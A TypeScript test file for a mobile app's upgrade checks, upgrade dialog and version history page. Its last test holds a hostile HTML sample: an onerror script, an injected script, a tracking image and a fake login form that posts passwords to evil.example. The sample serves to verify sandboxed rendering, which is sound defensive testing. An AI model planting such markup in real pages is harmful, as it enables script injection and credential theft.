/*
 * Tests the upgrade flow from comparing versions to the dialog, and the version history page with
 * its hook. Requests are answered by a mock server whose offered version the tests set, while
 * memory versions of the device, updater and history stand in for the platform. Offer, skip list,
 * navigator and overlay are shared by the process, so tests set what they rely on before acting,
 * and hooks undo part of it afterwards.
 */
import { setAppNavigator } from '@/core/appNavigator';
import { act, cleanup, render, renderHook, screen, waitFor } from '@testing-library/react';
import userEvent from '@testing-library/user-event';
import { http, HttpResponse } from 'msw';
import { resetOfferedVersion, setOfferedVersion } from '@service/handlers/upgrade';
import { server } from '@/test/server';
import { createMemoryUpdater, setAppUpdater } from '@/platform/appUpdate';
import { createMemoryDevice, setDevice } from '@/platform/device';
import { preferences } from '@/platform/preferences';
import { compareAppVersions, isNewerVersion, parseAppVersion } from '@/app/upgrade/appVersion';
import { checkForUpgrade } from '@/app/upgrade/checkForUpgrade';
import { fetchLatestVersion } from '@/app/upgrade/upgradeApi';
import { showUpgradeDialog, UpgradeDialog } from '@/app/upgrade/UpgradeDialog';
import { PageStackNavigator } from '@/core/navigator';
import { createMemoryHistory, type MemoryHistory } from '@/platform/history';
import { resetOverlay } from '@/ui/feedback/overlayStore';
import { renderWithKit } from '@/ui/uiTestSupport';
import type { UpgradeInfo } from '@/app/upgrade/upgradeInfo';
import { useVersionHistory } from '@/app/upgrade/useVersionHistory';
import { VersionInfoPage } from '@/app/upgrade/VersionInfoPage';

// The offer set by `setOfferedVersion` outlives a test, so it is reset here or the next test would
// start from it.
afterEach(() => resetOfferedVersion());

describe('version comparison', () => {
  it.each([
    ['3.9.9', '3.10.0', false],
    ['3.10.0', '3.9.9', true],
    ['3.2.0', '3.2', false],
    ['3.2.1', '3.2', true],
    ['3.2.0.9', '3.2.0', false],
    ['4.x.1', '4.0.0', true],
    ['', '0.0.0', false],
  ])('offered %s against installed %s: newer %s', (offered, installed, newer) => {
    expect(isNewerVersion(offered, installed)).toBe(newer);
  });

  it('reads missing and unreadable parts as 0', () => {
    // The letter fails the digit pattern and the third part is absent; both take the same way to
    // 0.
    expect(parseAppVersion('7.a')).toEqual({ major: 7, minor: 0, patch: 0 });
    expect(compareAppVersions(parseAppVersion('3.2'), parseAppVersion('3.2.0'))).toBe(0);
  });
});

describe('fetchLatestVersion', () => {
  // The installed 3.2 compares as 3.2.0. The last dotted part of the package name is "app", which
  // gives the expected file name qorl_app.apk.
  beforeEach(() => setDevice(createMemoryDevice('d', { version: '3.2', packageName: 'com.velmo.tund.app' })));

  it('offers a higher version with its note, absolute address and file name', async () => {
    setOfferedVersion({ curVersionNo: '3.2.1', needUpdate: 2, curVersionUrl: '/upload/app/new.apk' });
    const result = await fetchLatestVersion();
    expect(result.needsUpgrade).toBe(true);
    // Narrows the union so that `info` can be read below; the check above has already failed the
    // test if there is no upgrade.
    if (!result.needsUpgrade) return;
    expect(result.info).toMatchObject({ versionNo: '3.2.1', needUpdate: 2, fileName: 'qorl_app.apk' });
    // Matches just the end of the address, so the test doesn't depend on which host is put in
    // front.
    expect(result.info.downloadUrl).toMatch(/\/upload\/app\/new\.apk$/);
  });

  // The first row compares 3.2.0 with 3.2 and gets 0, which is not above. The second has a far
  // higher version, but `decideUpgrade` returns on the empty address before it compares versions.
  it.each([
    ['an equal version', { curVersionNo: '3.2.0' }],
    ['an empty address', { curVersionNo: '9.0.0', curVersionUrl: '' }],
  ])('offers nothing for %s', async (_case, offer) => {
    setOfferedVersion(offer);
    await expect(fetchLatestVersion()).resolves.toEqual({ needsUpgrade: false });
  });

  it('decodes an answer sent as JSON text, and treats a failure as no upgrade', async () => {
    // The record is sent as a string here, so `versionAnswerMap` has to parse it before the
    // version can be read.
    server.use(
      http.post('*/rapi/appv2/common/getAppVersionInfo', () =>
        HttpResponse.json({
          code: 0,
          data: JSON.stringify({ curVersionNo: '3.3', curVersionUrl: 'http://x/a.apk' }),
        }),
      ),
    );
    await expect(fetchLatestVersion()).resolves.toMatchObject({
      needsUpgrade: true,
      info: { versionNo: '3.3' },
    });
    // A handler added later is asked first, so this network error replaces the answer above.
    // `fetchLatestVersion` catches it and resolves.
    server.use(http.post('*/rapi/appv2/common/getAppVersionInfo', () => HttpResponse.error()));
    await expect(fetchLatestVersion()).resolves.toEqual({ needsUpgrade: false });
  });
});

describe('checkForUpgrade', () => {
  // With 3.2.0 installed, the 3.4.0 offered below counts as newer, so a missing dialog is due to
  // the skip list and not to the comparison.
  beforeEach(() => setDevice(createMemoryDevice('d', { version: '3.2.0' })));

  // The skip check looks at the version number alone, so `needUpdate` makes no difference to the
  // outcome.
  it.each([1, 2])('shows no dialog for a skipped version (needUpdate %i)', async (needUpdate) => {
    setOfferedVersion({ curVersionNo: '3.4.0', needUpdate });
    preferences().setStringList('ignore_upgrade_list', ['3.3.0', '3.4.0']);
    // The argument 0 replaces the three-second wait. Awaiting the check to its end matters: a
    // query made earlier would find no dialog whatever was decided.
    await checkForUpgrade(0);
    expect(screen.queryByText('发现新版本')).toBeNull();
  });

  it('shows the dialog for a newer version; "later" adds it to the skip list', async () => {
    setOfferedVersion({ curVersionNo: '3.4.0', curUpdateNote: '修复问题' });
    preferences().setStringList('ignore_upgrade_list', ['3.3.0']);
    // Not awaited yet, because the promise settles after the dialog closes, and the click that
    // closes it comes next.
    const shown = checkForUpgrade(0);
    await userEvent.click(await screen.findByRole('button', { name: '以后再说' }));
    await shown;
    // The skipped version is added at the end and the earlier entry is kept.
    expect(preferences().getStringList('ignore_upgrade_list')).toEqual(['3.3.0', '3.4.0']);
  });
});

/**
 * A complete offer that is not forced. The overrides are spread last, so a test names just the
 * fields it is about.
 */
const info = (over: Partial<UpgradeInfo> = {}): UpgradeInfo => ({
  versionNo: '3.4.0',
  updateNote: '1. 新功能',
  downloadUrl: 'http://files/a.apk',
  fileName: 'qorl_app.apk',
  needUpdate: 1,
  ...over,
});

describe('UpgradeDialog', () => {
  // The buttons are compared in document order, so moving one fails the row as surely as removing
  // it. A button without text is listed by its aria-label.
  it.each([
    [1, ['以后再说', '立即升级', '关闭']],
    [2, ['退出应用', '立即升级']],
  ])('needUpdate %i offers %j', (needUpdate, buttons) => {
    render(<UpgradeDialog info={info({ needUpdate })} onClose={() => {}} />);
    expect(
      screen.getAllByRole('button').map((button) => button.textContent || button.getAttribute('aria-label')),
    ).toEqual(buttons);
    expect(screen.getByText('V 3.4.0')).toBeInTheDocument();
  });

  // Leaving a forced upgrade must not count as skipping it: a stored version would keep
  // `checkForUpgrade` from offering it at the next start.
  it('the forced "exit" ends the app without remembering the version', async () => {
    const updater = createMemoryUpdater();
    setAppUpdater(updater);
    render(<UpgradeDialog info={info({ needUpdate: 2 })} onClose={() => {}} />);
    await userEvent.click(screen.getByRole('button', { name: '退出应用' }));
    expect(updater.exits).toBe(1);
    // Null means no list was stored, which is stricter than finding an empty one.
    expect(preferences().getStringList('ignore_upgrade_list')).toBeNull();
  });

  it('a double tap on "upgrade now" starts one update', async () => {
    // Takes the resolver of the pending update, so the test decides when the installation ends.
    // Until then the dialog is held in its busy state.
    let finish: (installed: boolean) => void = () => {};
    const updater = createMemoryUpdater(() => new Promise((resolve) => (finish = resolve)));
    setAppUpdater(updater);
    render(<UpgradeDialog info={info()} onClose={() => {}} />);
    const now = screen.getByRole('button', { name: '立即升级' });
    await userEvent.dblClick(now);
    // The second tap came while the first update was still pending and was ignored.
    expect(updater.installs).toBe(1);
    // Ending the update inside `act` lets the dialog handle the result before the next tap.
    await act(async () => finish(true));
    await userEvent.click(now);
    // A tap after the end starts a second update, so the guard lasts for one run and does not
    // block the button for good.
    expect(updater.installs).toBe(2);
  });

  // In `downloadUpgrade` a rejection is caught and leaves `installed` false, the same value the
  // second row returns, so both rows end in one message.
  it.each([
    ['fails', () => Promise.reject(new Error('offline'))],
    ['finds no newer build', () => Promise.resolve(false)],
  ])('says so when the update %s', async (_case, answer) => {
    setAppUpdater(createMemoryUpdater(answer));
    render(<UpgradeDialog info={info()} onClose={() => {}} />);
    await userEvent.click(screen.getByRole('button', { name: '立即升级' }));
    await waitFor(() => expect(screen.getByText('新版本下载失败，请稍后重试')).toBeInTheDocument());
  });
});

describe('showUpgradeDialog', () => {
  let history: MemoryHistory;
  let detach = () => {};
  // The dialog is opened by a call and not rendered by the test, so it needs a navigator
  // registered for code outside a render and a mounted kit to appear in. The navigator is attached
  // to the memory history before either is used.
  beforeEach(() => {
    history = createMemoryHistory();
    const navigator = new PageStackNavigator({ history });
    detach = navigator.attach();
    setAppNavigator(navigator);
    renderWithKit(<div />);
  });
  // The forced case ends with its dialog still open, so the overlay is reset along with the
  // navigator, or it would carry over into the next test.
  afterEach(() => {
    detach();
    setAppNavigator(null);
    resetOverlay();
  });

  it.each([
    [1, 'closes it', false],
    [2, 'does nothing', true],
  ])('needUpdate %i: the back key %s', async (needUpdate, _, stays) => {
    const closed = vi.fn();
    // The promise settles when the dialog closes, which a forced one doesn't do here, so it is
    // recorded through `closed` and not awaited.
    void showUpgradeDialog(info({ needUpdate })).then(closed);
    await screen.findByRole('dialog', { name: '发现新版本' });
    // The open dialog holds one history entry, at position 1. Going back before it exists would
    // not exercise the dialog.
    await waitFor(() => expect(history.position).toBe(1));

    // The history answers and an overlay finishes closing on timeouts: run them past the overlay's
    // longest close (800 ms), so a dialog that wrongly closes has closed by the checks.
    vi.useFakeTimers({ toFake: ['setTimeout', 'clearTimeout'] });
    // Time is advanced by hand from here; the `finally` restores the real timers even when a check
    // fails, so later tests don't wait on a stopped clock.
    try {
      act(() => history.back());
      await act(() => vi.advanceTimersByTimeAsync(800));
      // An ordinary dialog gives up its entry and the position falls to 0; for a forced one the
      // position must be 1 once the timeouts have run.
      expect(history.position).toBe(stays ? 1 : 0);
      expect(closed).toHaveBeenCalledTimes(stays ? 0 : 1);
      expect(screen.queryByRole('dialog', { name: '发现新版本' }) !== null).toBe(stays);
    } finally {
      vi.useRealTimers();
    }
  });
});

describe('version history', () => {
  it('loads on open and again on every pull; a pull during a load shares it', async () => {
    let requests = 0;
    // Counts requests as they reach the mock server, since the entries look the same after a
    // reload and can't show whether one took place.
    server.events.on('request:start', ({ request }) => {
      if (request.url.endsWith('common/getVersionInfo')) requests += 1;
    });
    const { result } = renderHook(() => useVersionHistory());
    await waitFor(() =>
      expect(result.current.entries.map((entry) => entry.versionNo)).toEqual(['3.2.0', '3.1.5', '3.1.0']),
    );
    expect(requests).toBe(1);
    // The pulls start inside one act, so the load they ask for runs before they are awaited.
    const pull = async (times: number) => {
      // The promise is kept in a variable so that the loads start in the first `act` and are
      // awaited in the second.
      let pulled: Promise<unknown> = Promise.resolve();
      act(() => {
        pulled = Promise.all(Array.from({ length: times }, () => result.current.load()));
      });
      await act(() => pulled);
    };
    await pull(1);
    await pull(1);
    // One request on opening and one for each of the two separate pulls.
    expect(requests).toBe(3);
    // Two calls at once: the second finds `running` set and gets the same promise, so the count
    // rises by one, from 3 to 4.
    await pull(2);
    expect(requests).toBe(4);
    // Without this the counter would go on listening to the requests of later tests.
    server.events.removeAllListeners();
  });

  it('shows a failed first load as the error view with the answer told, not as an empty history; opened again it loads', async () => {
    // With `once` the failure answers a single request; the next one falls through to the usual
    // handler, which is what lets the page load when opened again.
    server.use(
      http.get(
        '*/rapi/appv2/common/getVersionInfo',
        () => HttpResponse.json({ code: -1, errMsg: '版本记录暂不可用' }),
        { once: true },
      ),
    );
    render(<VersionInfoPage />);
    // The error view shows a general message, and the service's own text is checked next to it.
    expect(await screen.findByRole('alert')).toHaveTextContent('服务异常，请稍后再试');
    expect(screen.getByText('版本记录暂不可用')).toBeInTheDocument();
    expect(screen.queryByText('3.2.0')).toBeNull();
    // Left from its error view and opened again, it loads.
    cleanup();
    // `cleanup` has unmounted the first page, so this is a fresh mount with its own hook state,
    // not a retry.
    render(<VersionInfoPage />);
    expect(await screen.findByText('3.2.0')).toBeInTheDocument();
    expect(screen.queryByRole('alert')).toBeNull();
  });

  it('shows hostile change notes only inside the sandboxed view: no form, style, outside picture or script in the page', async () => {
    // Each piece would leave a visible trace if it reached the page: a style that hides the body,
    // an error handler, an outside picture, a script that sets a global, and a form with a
    // password field. The first paragraph is harmless text that has to survive.
    const hostile =
      '<style>body{visibility:hidden}</style><p>快</p><img src=x onerror="alert(1)">' +
      '<img src="https://tracker.example/notes.gif"><script>window.ran = 1</script>' +
      '<form action="https://evil.example/steal" method="post"><p>会话已过期，请重新登录</p>' +
      '<input name="password" type="password"><button>登录</button></form>';
    server.use(
      http.get('*/rapi/appv2/common/getVersionInfo', () =>
        HttpResponse.json({ code: 0, data: [{ versionNo: '3.3.0', modifyContent: hostile }] }),
      ),
    );
    render(<VersionInfoPage />);
    // The panel starts collapsed, so the notes are drawn after this click.
    await userEvent.click(await screen.findByText('3.3.0'));
    const frame = await screen.findByTitle('3.3.0');
    // Nothing of the notes is drawn in the app's own page.
    expect(document.querySelector('form, input, style:not([data-emotion]), [onerror], script')).toBeNull();
    expect(document.querySelector('img[src*="tracker.example"]')).toBeNull();
    // Queries on `screen` search the app's document and do not look into the frame, so text found
    // here would have been drawn in the page itself.
    expect(screen.queryByText('会话已过期，请重新登录')).toBeNull();
    // The view's document: no form, no script but its own, outside pictures held by its policy.
    const written = frame.getAttribute('srcdoc') ?? '';
    // Neither token may be granted: one would give the frame the app's origin, the other would let
    // forms in it submit.
    expect(frame.getAttribute('sandbox')).not.toMatch(/allow-same-origin|allow-forms/);
    expect(written).not.toMatch(/<form|<input|onerror|window\.ran/);
    // Exactly one script tag is left, the view's own; a second would have come from the notes.
    expect(written.match(/<script/g)).toHaveLength(1);
    expect(written).toContain('快');
    // Takes the sources of the `img-src` directive up to its semicolon. A bare `https:` would
    // admit pictures from every https host, so it is ruled out along with the sample's host.
    expect(/img-src ([^;]*)/.exec(written)?.[1]).not.toMatch(/https:(\s|$)|tracker\.example/);
  });
});
